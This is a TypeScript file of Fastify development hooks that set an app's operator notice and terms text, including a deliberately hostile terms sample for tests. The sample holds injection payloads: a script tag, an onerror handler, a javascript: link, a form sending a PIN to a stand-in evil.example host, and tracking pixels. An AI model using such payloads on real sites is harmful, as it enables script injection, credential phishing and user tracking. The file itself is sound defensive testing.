// Home and terms dev hooks: the operator's notice and the terms text, including a hostile sample
// for the journeys that prove server markup cannot run in the app.
import type { FastifyInstance } from 'fastify';

import { bodyOf, refuse } from './replies';
import { TERMS_HTML, type DevState } from './state';

/** Terms that try every trick: a script, an event handler, a javascript: link, a form, tracking pictures. */
export const HOSTILE_TERMS_HTML = [
  '<h2>Terms &amp; Conditions</h2>',
  '<p>Play responsibly.</p>',
  '<script>window.__termsScriptRan = true;</script>',
  '<img src="x" onerror="window.__termsHandlerRan = true">',
  '<p><a href="javascript:window.__termsLinkRan = true">Claim your bonus</a></p>',
  '<p><a href="https://zelvora.example/rules">Full rules</a></p>',
  '<form action="https://evil.example"><input name="pin"></form>',
  '<p><img src="https://tracker.example/pixel.gif?read=terms" alt="pixel"><img srcset="https://tracker.example/wide.gif 2x"></p>',
].join('');

const SAMPLES: Record<string, string> = { default: TERMS_HTML, hostile: HOSTILE_TERMS_HTML };

export function homeHooks(app: FastifyInstance, state: DevState): void {
  app.post('/dev/notice', async (request, reply) => {
    const body = bodyOf(request, reply);
    if (!body) return reply;
    if (typeof body['message'] !== 'string') return refuse(reply, 400, 'message must be a text');
    state.notice = body['message'];
    return { message: state.notice };
  });

  app.post('/dev/terms', async (request, reply) => {
    const body = bodyOf(request, reply);
    if (!body) return reply;
    const { content, sample } = body;
    if (typeof sample === 'string') {
      const html = SAMPLES[sample];
      if (html === undefined) return refuse(reply, 400, `sample must be one of ${Object.keys(SAMPLES).join(', ')}`);
      state.terms = html;
    } else if (typeof content === 'string') {
      state.terms = content;
    } else {
      return refuse(reply, 400, 'content must be a text, or sample a known name');
    }
    return { content: state.terms };
  });
}
